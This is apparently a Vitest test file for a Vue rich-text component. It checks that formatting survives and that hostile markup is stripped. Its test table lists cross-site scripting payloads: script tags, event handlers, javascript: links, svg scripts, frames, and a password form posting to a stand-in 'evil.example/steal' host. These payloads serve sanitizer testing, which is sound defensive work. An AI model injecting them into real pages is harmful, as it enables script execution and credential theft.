// @vitest-environment jsdom
import { describe, expect, it } from 'vitest'
import { mount } from '@vue/test-utils'
import { fakePlatform } from '../../tests/app'
import RichText from './RichText.vue'

/**
 * Mounts the component and hands back the live `.rich-text` element, so the tests query the parsed
 * DOM and can dispatch real events on it.
 */
function shown(html: string | null | undefined): HTMLElement {
  return mount(RichText, { props: { html } }).find('.rich-text').element as HTMLElement
}

describe('RichText', () => {
  it('keeps the formatting of the text: headings, paragraphs, styles, pictures and links', () => {
    const el = shown(
      '<h3>用户协议</h3><p style="color:red">第一条</p><img src="https://cdn.example.com/img/a.png" style="width:100%;height:auto;"><a href="https://example.com/x">更多</a>',
    )
    expect(el.querySelector('h3')?.textContent).toBe('用户协议')
    // Style strings are compared exactly, so rewriting them, even by adding a space after the
    // colon, fails here.
    expect(el.querySelector('p')?.getAttribute('style')).toBe('color:red')
    expect(el.querySelector('img')?.getAttribute('src')).toBe('https://cdn.example.com/img/a.png')
    expect(el.querySelector('img')?.getAttribute('style')).toBe('width:100%;height:auto;')
    expect(el.querySelector('a')?.getAttribute('href')).toBe('https://example.com/x')
  })

  // Each row passes one hostile input through the same set of checks, so a row for one kind of
  // markup also fails if another kind is left behind.
  it.each([
    ['a script tag', '<p>a</p><script>window.hit = 1</script>'],
    ['an event attribute', '<img src="x.png" onerror="window.hit = 1"><p onclick="window.hit = 1">a</p>'],
    ['a javascript: link', '<a href="javascript:window.hit = 1">a</a>'],
    ['a javascript: link in mixed case with spaces', '<a href=" JaVaScRiPt:window.hit = 1">a</a>'],
    ['a script inside svg', '<svg><script>window.hit = 1</script><a xlink:href="javascript:1">a</a></svg>'],
    ['a frame', '<iframe src="javascript:window.hit = 1"></iframe>'],
    ['a form action', '<form><button formaction="javascript:window.hit = 1">a</button></form>'],
    ['a style sheet', '<style>.rt-bar { background: red } .rt-tabbar { display: none }</style><p>a</p>'],
    ['a style sheet inside svg', '<svg><style>.rt-bar { background: red }</style></svg>'],
    ['a password form', '<form action="https://evil.example/steal" method="post"><input name="password" type="password"><textarea></textarea><select><option>1</option></select><button>登录</button></form>'],
    ['an embedded object', '<object data="https://evil.example/x"></object><embed src="https://evil.example/x">'],
  ])('removes %s', (_name, html) => {
    const el = shown(html)
    // Lower case first, because the searches below are case-sensitive and would miss a surviving
    // `JaVaScRiPt:`.
    const markup = el.innerHTML.toLowerCase()
    expect(markup).not.toContain('javascript:')
    for (const tag of ['script', 'iframe', 'style', 'form', 'input', 'button', 'textarea', 'select', 'object', 'embed']) {
      // Only the opening bracket and name are matched, so a tag is caught with or without
      // attributes, while its inner text may stay.
      expect(markup).not.toContain(`<${tag}`)
    }
    // Looks at the attribute names of every element, so handlers other than the `onerror` and
    // `onclick` in the table would be caught too.
    expect([...el.querySelectorAll('*')].some((n) => [...n.attributes].some((a) => a.name.startsWith('on')))).toBe(false)
  })

  it('opens an outside link outside the app and follows no other link in place', () => {
    const fake = fakePlatform()
    const el = shown(
      '<a href=" https://example.com/a?b=1 ">外链</a><a href="#/my/setting/zhuxiao">锚点</a><a href="/index.html">本站</a><a href="mailto:a@b.c">邮件</a><a href="https://example.com/b"><span>内层</span></a>',
    )
    // Document order gives six clicks: the five links, then the span inside the last one.
    const followed = [...el.querySelectorAll('a, span')].map((node) => {
      // Without `cancelable`, `defaultPrevented` would stay false whatever the handler does;
      // without `bubbles`, a click on the span would not reach its link.
      const click = new MouseEvent('click', { bubbles: true, cancelable: true })
      node.dispatchEvent(click)
      return click.defaultPrevented
    })
    // True stands for a click whose default was prevented, which also covers the anchor, the
    // in-site path and the mail link.
    expect(followed.every(Boolean)).toBe(true)
    // The first address arrives without its surrounding blanks. The last appears twice, once for
    // the link itself and once for its span; the other three links open nothing.
    expect(fake.log.opened).toEqual(['https://example.com/a?b=1', 'https://example.com/b', 'https://example.com/b'])
  })

  it('shows nothing for a missing text', () => {
    expect(shown(undefined).innerHTML).toBe('')
    expect(shown(null).innerHTML).toBe('')
    expect(shown('').innerHTML).toBe('')
  })
})
